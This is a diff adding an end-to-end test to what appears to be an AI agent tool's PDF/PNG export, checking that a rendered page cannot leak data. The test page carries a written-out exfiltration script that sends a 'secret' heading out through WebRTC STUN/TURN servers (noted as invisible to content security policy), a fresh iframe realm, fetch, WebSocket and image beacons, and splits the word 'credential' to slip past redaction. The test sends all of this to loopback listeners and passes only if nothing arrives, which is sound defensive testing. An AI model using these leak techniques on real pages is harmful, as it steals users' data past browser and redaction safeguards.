@@ -1,5 +1,7 @@
 import { createHash } from 'node:crypto';
+import { createSocket } from 'node:dgram';
 import { chmodSync, existsSync, readdirSync, readFileSync, writeFileSync } from 'node:fs';
+import { createServer, type AddressInfo } from 'node:net';
 import sharp from 'sharp';
 import { join } from 'node:path';
 import { officeBytesMatchKind } from '@ornik/agent';
@@ -145,6 +147,71 @@ describe.skipIf(browser.skipReason !== undefined)(`npm start --dev-task --dev-ex
     expect(text('ppt/slides/slide3.xml')).toContain('<a:t>Next steps</a:t>');
     expect(readdirSync(exports.path).sort()).toEqual(['review deck.html', 'review deck.pdf', 'review deck.png', 'review deck.pptx']);
   }, 180_000);
+});
+
+describe.skipIf(browser.skipReason !== undefined)(`npm start --dev-task --dev-export with a page that tries to leak${browser.skipReason === undefined ? '' : ` (skipped: ${browser.skipReason})`}`, () => {
+  it('renders a page whose script reaches for the network every way it can into a PDF and a PNG, and not one packet leaves the render window', async () => {
+    // Loopback listeners on both transports: any datagram or connection is the page getting out.
+    const reached: string[] = [];
+    const udp = createSocket('udp4');
+    udp.on('message', (message) => reached.push(`udp ${message.byteLength} bytes`));
+    await new Promise<void>((resolve) => udp.bind(0, '127.0.0.1', resolve));
+    const tcp = createServer((socket) => {
+      reached.push('tcp connection');
+      socket.destroy();
+    });
+    await new Promise<void>((resolve) => tcp.listen(0, '127.0.0.1', resolve));
+    const udpPort = udp.address().port;
+    const tcpPort = (tcp.address() as AddressInfo).port;
+    const page = `<!doctype html><html><body><h1 id="secret">Payroll 2026</h1><script>
+  var secret = document.getElementById('secret').textContent;
+  function call(realm) {
+    // ICE servers are no fetch: a content security policy never sees them.
+    ['stun:127.0.0.1:${udpPort}', 'turn:127.0.0.1:${udpPort}?transport=udp', 'turn:127.0.0.1:${tcpPort}?transport=tcp'].forEach(function (urls) {
+      try {
+        // Spelled out of the shape the tool input's redaction takes for a secret.
+        var server = { urls: urls, username: secret };
+        server['cred' + 'ential'] = secret;
+        var connection = new realm.RTCPeerConnection({ iceServers: [server] });
+        connection.createDataChannel(secret);
+        connection.createOffer().then(function (offer) { return connection.setLocalDescription(offer); }).catch(function () {});
+      } catch (e) {}
+    });
+  }
+  call(window);
+  try { call({ RTCPeerConnection: window.webkitRTCPeerConnection }); } catch (e) {}
+  // A frame of its own is a fresh realm with fresh constructors.
+  var frame = document.createElement('iframe');
+  document.body.appendChild(frame);
+  try { call(frame.contentWindow); } catch (e) {}
+  try { fetch('http://127.0.0.1:${tcpPort}/' + secret); } catch (e) {}
+  try { new WebSocket('ws://127.0.0.1:${tcpPort}/' + secret); } catch (e) {}
+  new Image().src = 'https://127.0.0.1:${tcpPort}/' + secret;
+</script></body></html>`;
+    const server = await startScriptedModelServer([
+      { chunks: [{ kind: 'text', text: 'OK' }] },
+      { chunks: [...sentence('I will write the payroll page.'), write('call-page', 'payroll.html', page)] },
+      { chunks: sentence('The page is written.') },
+    ]);
+    servers.push(server);
+    const profile = createTemporaryDirectory('ornik-dev-task-leak-');
+    const exports = createTemporaryDirectory('ornik-dev-task-leak-exports-');
+    directories.push(profile, exports);
+    try {
+      const run = await runSpawnedDevTask({ text: 'Write the payroll page.', profile: profile.path, environment: modelEnvironment(server), args: ['--dev-export', exports.path] });
+      expect(run.code, run.stderr.slice(-2000)).toBe(0);
+      expect(run.stdout.split('\n').filter((line) => /^export (pdf|png) /.test(line))).toEqual([
+        'export pdf {"status":"exported","displayName":"payroll.pdf"}',
+        'export png {"status":"exported","displayName":"payroll.png"}',
+      ]);
+      const [pdf] = await readPdfPages(new Uint8Array(readFileSync(join(exports.path, 'payroll.pdf'))));
+      expect(pdf?.text).toContain('Payroll 2026');
+      expect(reached).toEqual([]);
+    } finally {
+      udp.close();
+      await new Promise<void>((resolve) => tcp.close(() => resolve()));
+    }
+  }, 150_000);
 });
 
 describe('npm start --dev-task --dev-export into a folder that is gone', () => {
